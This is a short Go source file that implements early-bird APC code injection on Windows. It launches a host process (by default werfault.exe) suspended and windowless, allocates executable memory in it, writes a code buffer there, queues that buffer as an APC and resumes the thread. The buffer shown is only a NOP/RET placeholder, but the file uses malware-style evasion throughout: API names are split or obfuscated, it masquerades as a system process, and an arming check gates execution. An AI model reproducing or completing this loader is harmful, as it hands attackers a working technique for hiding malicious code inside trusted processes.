// Starts a host suspended and queues a code buffer on its main thread as
// an APC before letting it run.
package main

import (
	"os"
	"syscall"
	"unsafe"
)

var stub = []byte{0x90, 0xc3} // placeholder: NOP, RET

func main() {
	host := `C:\Windows\System32\` + S("werfault.exe")
	if len(os.Args) > 1 {
		host = os.Args[1]
	}
	k := load(S("kernel32.dll"))
	createProcess := k.fn(join("Create", "Process", "W"))
	virtualAllocEx := k.fn(join("Virtual", "Alloc", "Ex"))
	writeMemory := k.fn(S("WriteProcessMemory"))
	queueAPC := k.fn(join("Queue", "User", "APC"))
	resume := k.fn(S("ResumeThread"))
	if !armed() {
		return
	}
	var si syscall.StartupInfo
	var pi syscall.ProcessInformation
	si.Cb = uint32(unsafe.Sizeof(si))
	const suspended = 0x4
	if call(createProcess, wstr(host), 0, 0, 0, 0, suspended|0x08000000, 0, 0,
		uintptr(unsafe.Pointer(&si)), uintptr(unsafe.Pointer(&pi))) == 0 {
		os.Exit(1)
	}
	at := call(virtualAllocEx, uintptr(pi.Process), 0, uintptr(len(stub)), 0x3000, 0x40)
	call(writeMemory, uintptr(pi.Process), at, uintptr(unsafe.Pointer(&stub[0])), uintptr(len(stub)), 0)
	call(queueAPC, at, uintptr(pi.Thread), 0)
	call(resume, uintptr(pi.Thread))
}
